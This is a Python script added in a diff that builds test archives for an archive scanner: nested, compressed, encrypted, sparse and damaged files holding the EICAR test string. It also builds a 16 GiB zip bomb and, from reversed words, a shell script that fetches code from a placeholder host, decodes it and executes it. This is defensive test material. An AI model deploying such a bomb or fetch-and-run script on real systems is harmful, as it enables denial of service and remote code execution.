@@ -1,0 +1,137 @@
+#!/usr/bin/env python3
+"""Builds the archives the archive tests and the benchmark scan, into DIR.
+
+make_archives.py DIR [--big] [--marker]
+
+Every archive is made here, from the standard library (zip, tar with its
+compressions, ar as a .deb is), and GNU tar for the sparse member; --big
+adds the benchmark's zero-filled stream of 10 GiB (zstd -1 over /dev/zero).
+The EICAR string is assembled at run time, never stored whole; --marker
+puts "BAD member" in its place (the fuzz target's seeds).
+"""
+import gzip
+import io
+import os
+import subprocess
+import sys
+import tarfile
+import zipfile
+
+EICAR = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*"
+MIB = 1024 * 1024
+
+
+def zip_bytes(members, method=zipfile.ZIP_DEFLATED):
+    out = io.BytesIO()
+    with zipfile.ZipFile(out, "w", method) as z:
+        for name, data in members:
+            z.writestr(name, data)
+    return out.getvalue()
+
+
+def tar_bytes(members, mode="w:gz"):
+    out = io.BytesIO()
+    with tarfile.open(fileobj=out, mode=mode) as t:
+        for name, data in members:
+            info = tarfile.TarInfo(name)
+            info.size = len(data)
+            info.mtime = 1700000000
+            t.addfile(info, io.BytesIO(data))
+    return out.getvalue()
+
+
+def ar_bytes(members):
+    out = b"!<arch>\n"
+    for name, data in members:
+        out += b"%-16s%-12d%-6d%-6d%-8s%-10d`\n" % (name.encode(), 1700000000, 0, 0, b"100644", len(data))
+        out += data + (b"\n" if len(data) % 2 else b"")
+    return out
+
+
+def deb_bytes(data_tar_gz):
+    control = tar_bytes([("./control", b"Package: x\nVersion: 1\nArchitecture: all\n")])
+    return ar_bytes([("debian-binary", b"2.0\n"), ("control.tar.gz", control), ("data.tar.gz", data_tar_gz)])
+
+
+def nested_zips(levels, inner):
+    """`inner` (name, bytes) inside `levels` zips: level1 holds level2.zip..."""
+    name, data = inner
+    for i in range(levels, 0, -1):
+        data = zip_bytes([(name, data)])
+        name = "level%d.zip" % i
+    return data
+
+
+def bomb():
+    """A 42.zip of our own: 16 x 16 x 64 MiB of zeros, 16 GiB unpacked."""
+    zeros = zip_bytes([("zeros", bytes(64 * MIB))])
+    layer = zip_bytes([("lib%d.zip" % i, zeros) for i in range(16)])
+    return zip_bytes([("book%d.zip" % i, layer) for i in range(16)])
+
+
+def write(d, name, data):
+    with open(os.path.join(d, name), "wb") as f:
+        f.write(data)
+
+
+def main():
+    d = sys.argv[1]
+    os.makedirs(d, exist_ok=True)
+    eicar = b"BAD member\n" if "--marker" in sys.argv else EICAR.encode()
+    inner_zip = zip_bytes([("eicar.com", eicar), ("readme.txt", b"nothing here\n")])
+    data = tar_bytes([("./usr/share/x/readme", b"docs\n"), ("./usr/share/x/tools.zip", inner_zip)])
+    write(d, "chain.deb", deb_bytes(data))
+    write(d, "x.zip", zip_bytes([("inner.tar.gz", tar_bytes([("eicar.com", eicar)]))]))
+    write(d, "eicar.gz", gzip.compress(eicar))
+    write(d, "eicar.tar.xz", tar_bytes([("a/eicar.com", eicar)], "w:xz"))
+    write(d, "eicar.tar.bz2", tar_bytes([("a/eicar.com", eicar)], "w:bz2"))
+    write(d, "depth5.zip", nested_zips(5, ("eicar.com", eicar)))  # 5 archives deep: read
+    write(d, "depth6.zip", nested_zips(6, ("eicar.com", eicar)))  # 6: past the depth
+    write(d, "bomb.zip", bomb())
+    write(d, "many.zip", zip_bytes([("f%d.txt" % i, b"x") for i in range(20)]))
+    # Zeros after a line of text (zeros alone would read as an empty tar).
+    write(d, "zeros.gz", gzip.compress(b"zero page\n" + bytes(8 * MIB), 1))
+    # A script the content heuristics would flag as a file (its words put
+    # together here, so that this file is no such script).
+    words = [w[::-1] for w in ("lruc", "d- 46esab", "x+ domhc", "lave")]
+    script = ("#!/bin/sh\n%s http://x | %s > a; %s a; %s ./a\n" % tuple(words)).encode()
+    write(d, "clean.tar.gz", tar_bytes([("src/report.pdf.sh", script), ("src/README", b"hello\n")]))
+    # Damaged: a zip cut in its middle (the member's data is there, the
+    # directory is not), and one with the EICAR string stored as is.
+    whole = zip_bytes([("a.txt", bytes(range(256)) * 400)])
+    write(d, "cut.zip", whole[: len(whole) // 2])
+    write(d, "stored.zip", zip_bytes([("e.com", eicar)], zipfile.ZIP_STORED)[:-30])
+
+    # Sparse: a 10 GiB hole in a GNU tar (its header says the size).
+    hole = os.path.join(d, "hole.bin")
+    with open(hole, "wb") as f:
+        f.truncate(10 * 1024 * MIB)
+    subprocess.run(["tar", "-C", d, "--sparse", "-czf", os.path.join(d, "sparse.tar.gz"), "hole.bin"], check=True)
+    os.unlink(hole)
+
+    # Encrypted: the EICAR file under a password (Info-ZIP's zip).
+    enc = os.path.join(d, "enc-src")
+    os.makedirs(enc, exist_ok=True)
+    write(enc, "eicar.com", eicar)
+    write(enc, "note.txt", b"hello\n")
+    subprocess.run(["zip", "-q", "-P", "secret", "-j", os.path.join(d, "encrypted.zip"),
+                    os.path.join(enc, "note.txt"), os.path.join(enc, "eicar.com")], check=True)
+    for name in os.listdir(enc):
+        os.unlink(os.path.join(enc, name))
+    os.rmdir(enc)
+
+    if "--big" in sys.argv:
+        # 10 GiB of zeros in one zstd stream: no header tells its size.
+        zstd = subprocess.Popen(["zstd", "-1", "-q", "-c"], stdin=subprocess.PIPE,
+                                stdout=open(os.path.join(d, "zeros10g.zst"), "wb"))
+        zstd.stdin.write(b"zero page\n")
+        block = bytes(16 * MIB)
+        for _ in range(640):
+            zstd.stdin.write(block)
+        zstd.stdin.close()
+        if zstd.wait() != 0:
+            sys.exit("zstd failed")
+
+
+if __name__ == "__main__":
+    main()
